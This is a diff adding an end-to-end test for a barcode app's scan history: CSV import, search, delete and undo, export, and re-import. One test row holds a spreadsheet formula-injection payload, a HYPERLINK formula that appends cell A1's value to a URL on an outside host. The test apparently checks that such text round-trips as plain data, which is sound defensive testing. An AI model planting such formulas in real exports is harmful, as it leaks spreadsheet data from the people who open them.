@@ -3,6 +3,8 @@ import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import { afterAll, beforeAll, describe, expect, test } from 'vitest';
 import { describeSqliteContract, type ContractTarget } from '../../src/testing/sqlite_contract';
+import { fromCsv, toCsv } from '../../src/services/history_files';
+import type { StoredRow } from '../../src/services/history_manager';
 import { renderBarcode } from '../support/barcodes';
 import { inPageScript, until, type LanePage } from './lane';
 import { startLaneServer, type LaneServer } from './lane_server';
@@ -21,6 +23,17 @@ export interface LaneFacts {
 }
 
 const scanned = 'https://example.com/veltrana/lane';
+
+const formula = '=HYPERLINK("https://example.com/x?d="&A1,"Click")';
+/** A history to import: ids clear of the scans the road stores, one flag set, a formula text. */
+const managed: StoredRow[] = [
+  [101, 'QR_CODE', 'https://example.org/lane/menu', 'N', 'N', 1_700_000_000_000],
+  [102, 'EAN_13', '5901234123457', 'N', 'Y', 1_700_000_100_000],
+  [105, 'QR_CODE', formula, 'N', 'N', 1_700_000_200_000],
+];
+
+/** A row's text holds its icon's title too. */
+const hasRow = (content: string) => (all: string[]) => all.some((row) => row.includes(content));
 
 /** The whole scan road and the store's contract suite in one engine, on the production build. */
 export function describeLane(name: string, facts: LaneFacts): void {
@@ -325,6 +338,143 @@ export function describeLane(name: string, facts: LaneFacts): void {
 
     test('a screen whose code did not come loads once it is served again', () =>
       pictureOnFailure(screenCodeMissed));
+  });
+
+  /** Until its fade has ended, a menu's layer still takes the taps where it was. */
+  const menuGone = () =>
+    until(
+      () => page.evaluate<number>("document.querySelectorAll('.MuiModal-root').length"),
+      (n) => n === 0,
+      'the menu to close',
+    );
+  /** A menu has grown to its place: a tap while it grows may land on another entry. */
+  const menuOpen = () =>
+    until(
+      () =>
+        page.evaluate<boolean>(
+          `!!document.querySelector('[role="menu"]') && document.getAnimations().every((a) =>
+             a.playState !== 'running' || !(a.effect && a.effect.target && a.effect.target.closest('.MuiPopover-root')))`,
+        ),
+      Boolean,
+      'the menu to open',
+    );
+  /** Opens the top bar's menu and picks an entry, then lets the menu go. */
+  const menu = async (entry: string) => {
+    await tap('button', 'More options');
+    await menuOpen();
+    await tap('menuitem', entry);
+    await menuGone();
+  };
+  const importing = async (bytes: Uint8Array, told: RegExp) => {
+    await page.evaluate(
+      `__lane.chooseNext('history.csv', 'text/csv', ${JSON.stringify(Array.from(bytes))})`,
+    );
+    await menu('Import history');
+    await until(
+      () =>
+        page.evaluate<string[]>(
+          `[...document.querySelectorAll('[role="status"]')].map((e) => e.getAttribute('aria-label') || '')`,
+        ),
+      (all) => all.some((label) => told.test(label)),
+      `the notice ${String(told)}`,
+    );
+    await tap('button', 'Dismiss');
+  };
+
+  /** Import, search, delete one and undo, delete all and undo, export and import again. */
+  async function manage(): Promise<void> {
+    await load(() => page.goto(server.url));
+    await listShown();
+    const before = (await rows()).length;
+    await importing(toCsv(managed), /^Imported 3 scans$/);
+    await until(
+      rows,
+      (all) => all.length === before + 3 && hasRow(formula)(all),
+      'the imported rows',
+    );
+
+    // Search: typed, narrowed, each result with its format's name and date; back home.
+    await menu('Search history');
+    await still();
+    const field = await until(
+      () => page.evaluate<string | null>("__lane.mark('searchbox', 'Search history')"),
+      (found) => found !== null,
+      'the search field',
+    );
+    await page.type(field!, 'lane/me');
+    await until(
+      () => texts('listitem'),
+      (all) => all.length === 1 && all[0]!.startsWith('https://example.org/lane/menu'),
+      'the one result',
+    );
+    expect((await texts('listitem'))[0]).toMatch(/QR Code · Nov 14, 2023, \d{1,2}:\d{2}\s[AP]M$/);
+    await tap('button', 'Back');
+    await listShown();
+    await still();
+
+    // Delete one by a long press and its menu; "Undo" puts it back.
+    const target = await until(
+      () =>
+        page.evaluate<string | null>(
+          `(() => {
+             const row = [...document.querySelectorAll('[role="listitem"]')].find((el) => el.textContent.includes('5901234123457'));
+             if (!row) return null;
+             row.querySelector('button').setAttribute('data-lane', 'press');
+             return '[data-lane="press"]';
+           })()`,
+        ),
+      (found) => found !== null,
+      'the row to press',
+    );
+    await page.longPress(target!, 800);
+    await menuOpen();
+    await tap('menuitem', 'Delete');
+    await menuGone();
+    await until(rows, (all) => !hasRow('5901234123457')(all), 'the row deleted');
+    await tap('button', 'Undo');
+    await until(rows, hasRow('5901234123457'), 'the row back');
+    await until(
+      () => count('status', 'Scan restored'),
+      (n) => n === 1,
+      'the notice of the undo',
+    );
+    await tap('button', 'Dismiss');
+
+    // Delete all, then "Undo": every row back.
+    await menu('Delete all history');
+    await until(rows, (all) => all.length === 0, 'the list emptied');
+    await tap('button', 'Undo');
+    await until(rows, (all) => all.length === before + 3, 'every row back');
+    await tap('button', 'Dismiss');
+
+    // Export: the file prepared, then downloaded; it holds the rows as imported, ids and flags.
+    await menu('Export history');
+    await tap('button', 'Prepare file');
+    await until(
+      () => texts('status'),
+      (all) => all.some((text) => text.startsWith('The file is ready')),
+      'the file prepared',
+    );
+    await tap('button', 'Download file');
+    await until(
+      () => texts('status'),
+      (all) => all.some((text) => text.startsWith('Saved as veltrana-history-')),
+      'the file saved',
+    );
+    const [file] = await page.evaluate<{ name: string; bytes: number[] }[]>('__lane.downloads()');
+    const exported = fromCsv(Uint8Array.from(file!.bytes));
+    expect(exported.filter((row) => row[0] !== null && Number(row[0]) > 100)).toEqual(managed);
+    await tap('button', 'Back');
+    await listShown();
+
+    // The export imported again adds nothing.
+    await importing(Uint8Array.from(file!.bytes), /^Nothing imported/);
+    expect((await rows()).length).toBe(before + 3);
+  }
+
+  describe(`${name}: the managed history`, () => {
+    test('import, search, delete one and undo, delete all and undo, export, import again', () =>
+      pictureOnFailure(manage));
   });
 
   describe(`${name}: the store contract`, () => {
